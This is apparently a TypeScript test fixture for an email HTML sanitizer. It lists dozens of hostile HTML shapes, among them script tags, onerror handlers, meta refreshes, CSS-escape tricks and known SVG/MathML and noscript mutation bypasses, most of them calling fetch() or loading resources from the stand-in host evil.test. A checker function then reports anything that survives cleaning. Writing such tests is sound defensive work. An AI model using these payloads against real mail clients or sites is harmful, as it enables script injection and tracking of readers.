/**
 * Letters shaped to get something past the mail cleaner, and a reader of what the frame would hold.
 * Shared by the unit table (jsdom) and its run in Chromium, whose parser is the one that matters.
 */

/** Every outside address below names this host. */
export const OUTSIDE_HOST = "evil.test";
/**
 * Some shapes write the host after a bare "//" instead, so the reader searches for the host name
 * and not for this prefix.
 */
const O = `https://${OUTSIDE_HOST}`;

/** [what it tries, the letter's HTML]. None may leave a script, a handler or an outside fetch. */
export const HOSTILE_SHAPES: ReadonlyArray<readonly [string, string]> = [
  ["a script in the head", `<head><script>fetch("${O}/s")</script></head><body><p>hi</p></body>`],
  ["a script in the body", `<p>hi</p><script>fetch("${O}/s")</script><p>bye</p>`],
  ["a script in an SVG", `<svg><script href="${O}/s.js">fetch("${O}/s")</script></svg>`],
  ["a handler", `<img src="${O}/x.png" onerror="fetch('${O}/e')"><p onclick="x()">hi</p>`],
  ["a refresh", `<meta http-equiv="refresh" content="0; url=${O}/r"><p>hi</p>`],
  [
    "prefetch hints and a base",
    `<link rel="dns-prefetch" href="//${OUTSIDE_HOST}"><link rel="preconnect" href="${O}"><base href="${O}/">`,
  ],
  [
    "frames and plugins",
    `<iframe src="${O}/f"></iframe><iframe srcdoc="<script>1</script>"></iframe><object data="${O}/o"></object><embed src="${O}/e">`,
  ],
  ["an SVG picture by href", `<svg><image href="${O}/a.png" width="10" height="10"/></svg>`],
  ["an SVG picture by xlink:href", `<svg><image xlink:href="${O}/a.png" width="10" height="10"/></svg>`],
  ["an SVG use of an outside file", `<svg><use href="${O}/s.svg#a"/><use xlink:href="${O}/t.svg#b"/></svg>`],
  [
    "an SVG filter picture",
    `<svg><filter id="f"><feImage href="${O}/f.png"/><feImage xlink:href="${O}/g.png"/></filter></svg>`,
  ],
  [
    "an SVG animation that sets an href",
    `<svg><image><set attributeName="href" to="${O}/set.png"/></image></svg>`,
  ],
  ["a javascript link in an SVG", `<svg><a href="javascript:fetch('${O}/j')"><text>x</text></a></svg>`],
  [
    "image-set() with strings",
    `<div style="background-image:image-set('${O}/a.png' 1x, '${O}/b.png' 2x)">x</div>`,
  ],
  ["-webkit-image-set() with url()", `<div style="background:-webkit-image-set(url(${O}/a.png) 1x)">x</div>`],
  [
    "an escaped url(",
    `<div style="background:\\75rl(${O}/a.png)">x</div><style>p{background:u\\72 l(${O}/b.png)}</style>`,
  ],
  ["an escaped host", `<div style="background:url(https://\\65vil.test/a.png)">x</div>`],
  ["an upper-case URL( with spaces", `<div style="background: URL(  '${O}/a.png'  )">x</div>`],
  ["a quoted url( through entities", `<div style="background:url(&quot;${O}/a.png&quot;)">x</div>`],
  ["@import of a string", `<style>@import "${O}/a.css"; p{color:red}</style>`],
  [
    "@import of url() and an escaped @import",
    `<style>@import url(//${OUTSIDE_HOST}/b.css);@\\69mport '${O}/c.css';</style>`,
  ],
  ["a font from outside", `<style>@font-face{font-family:x;src:url(${O}/f.woff2) format("woff2")}</style>`],
  [
    "CSS in an SVG style",
    `<svg><style>rect{fill:url(${O}/p.svg#x)}</style><rect width="1" height="1"/></svg>`,
  ],
  ["a srcset that begins with data", `<img srcset="data:image/gif;base64,R0lGOD 1x, ${O}/b.png 2x">`],
  ["a picture source", `<picture><source srcset="${O}/p.png"><img src="${O}/q.png" alt="p"></picture>`],
  [
    "media and old picture attributes",
    `<video poster="${O}/v.png"><source src="${O}/v.mp4"><track src="${O}/t.vtt"></video><audio src="${O}/a.mp3"></audio><input type="image" src="${O}/i.png"><table background="${O}/t.png"><tr><td>x</td></tr></table><img lowsrc="${O}/l.png" dynsrc="${O}/d.avi">`,
  ],
  ["a ping on a link", `<a href="https://example.com/" ping="${O}/p">link</a>`],
  ["a body background", `<body background="${O}/b.png"><p>hi</p></body>`],
  // The sanitizer bypasses of record: a tree that turns into another when parsed again.
  [
    "namespace confusion through a form in MathML",
    `<form><math><mtext></form><form><mglyph><style></math><img src="${O}/x.png" onerror="fetch('${O}/m')">`,
  ],
  [
    "a MathML table with a style",
    `<math><mtext><table><mglyph><style><img src="${O}/x.png" onerror="fetch('${O}/t')">`,
  ],
  ["an SVG style that closes early", `<svg></p><style><a id="</style><img src=x onerror=fetch('${O}/s')>">`],
  [
    "mutation through noscript",
    `<noscript><p title="</noscript><img src=x onerror=fetch('${O}/n')>"></noscript>`,
  ],
  [
    "a template's content",
    `<template><script>fetch("${O}/t")</script><img src="${O}/t.png"></template><p>hi</p>`,
  ],
  [
    "HTML inside an SVG foreignObject",
    `<svg><foreignObject><img src="${O}/f.png" onerror="fetch('${O}/f')"></foreignObject></svg>`,
  ],
  ["a MathML link", `<math><mi xlink:href="javascript:fetch('${O}/m')" href="javascript:x()">x</mi></math>`],
  ["a comment that closes early", `<!--><img src=x onerror=fetch('${O}/c')>-->`],
];

/**
 * Matches the elements the cleaner drops, except meta: the frame's document has meta elements of
 * its own, so those are judged separately by their http-equiv.
 */
const FORBIDDEN_ELEMENTS = new Set([
  "script",
  "iframe",
  "frame",
  "frameset",
  "object",
  "embed",
  "applet",
  "portal",
  "base",
  "link",
  "noscript",
  "template",
]);
/** Our own meta elements at the top of the frame's document. */
const OWN_META = /^(?:content-security-policy|x-dns-prefetch-control)$/i;

/** Decodes CSS escapes, so an escaped address reads as what the browser would fetch. */
function decodeCss(text: string): string {
  // The first alternative reads up to six hex digits and swallows one blank after them, as CSS
  // does: "\75rl(" becomes "url(", "u\72 l(" becomes "url(" and "\65vil.test" becomes "evil.test".
  // A zero code becomes the replacement character. The second alternative just drops the backslash
  // before any other character except a line break.
  return text.replace(/\\([0-9a-f]{1,6})\s?|\\([^\n0-9a-f])/gi, (_m, hex: string, char: string) =>
    hex ? String.fromCodePoint(Number.parseInt(hex, 16) || 0xfffd) : char,
  );
}

function isLink(element: Element, attribute: string): boolean {
  // A link's target is visited only when someone follows it, so it may name an outside host.
  // Comparing the local name covers links in SVG too. Other attributes of a link, such as ping,
  // get no exemption.
  return (attribute === "href" || attribute === "xlink:href") && ["a", "area"].includes(element.localName);
}

/**
 * What is wrong with the frame's document as the browser parses it: scripts, handlers, javascript
 * addresses, refreshes and, before consent, any outside address outside a link's target.
 */
export function framedProblems(frameDocument: string, allowImages: boolean): string[] {
  // A document parsed this way does not run its scripts, so even the uncleaned shapes can be read
  // here.
  const doc = new DOMParser().parseFromString(frameDocument, "text/html");
  const problems: string[] = [];
  // Answers false for everything once pictures are allowed. Before that, the text is decoded and
  // lower-cased first, so neither an escape nor upper case hides the host.
  const outside = (text: string) => !allowImages && decodeCss(text).toLowerCase().includes(OUTSIDE_HOST);
  // This walk does not enter a template's content, but the template element itself is forbidden
  // and so is still reported.
  for (const element of doc.querySelectorAll("*")) {
    const name = element.localName;
    if (FORBIDDEN_ELEMENTS.has(name)) problems.push(`<${name}> left`);
    // Meta elements without http-equiv, such as the charset and the referrer rule, pass unchecked.
    if (name === "meta" && element.hasAttribute("http-equiv")) {
      const kind = element.getAttribute("http-equiv") ?? "";
      // A refresh fails this test, while the frame's own policy and its DNS prefetch switch pass.
      if (!OWN_META.test(kind)) problems.push(`<meta http-equiv="${kind}"> left`);
    }
    // Style text is no attribute, so it needs its own check; the local name also matches a style
    // element inside an SVG.
    if (name === "style" && outside(element.textContent ?? ""))
      problems.push(`an outside address in a <style>: ${element.textContent}`);
    for (const attribute of element.attributes) {
      // The HTML parser keeps capitals in some SVG attribute names, such as attributeName, so
      // names are lower-cased before they are compared.
      const attr = attribute.name.toLowerCase();
      // The parser has already decoded entities here, so an address written with &quot; around it
      // reads with plain quotes.
      const value = attribute.value;
      if (attr.startsWith("on")) problems.push(`a handler ${attr} on <${name}>`);
      // Blanks, line breaks and null characters are removed first, because browsers ignore tabs
      // and line breaks inside an address: "java", a line break and "script:" still name the
      // javascript scheme. Links are not exempt from this check.
      if (/^\s*javascript:/i.test(value.replace(/[\s\0]/g, "")))
        problems.push(`javascript: in ${attr} of <${name}>`);
      // Checks every attribute and not just those known to fetch, so the animation shape is caught
      // by the "to" of its set element. An outside address in a title or alt text would count as
      // well.
      if (!isLink(element, attr) && outside(value))
        problems.push(`an outside address in ${attr} of <${name}>`);
    }
  }
  // An empty list means that none of the checks found anything; one element can add several
  // entries.
  return problems;
}
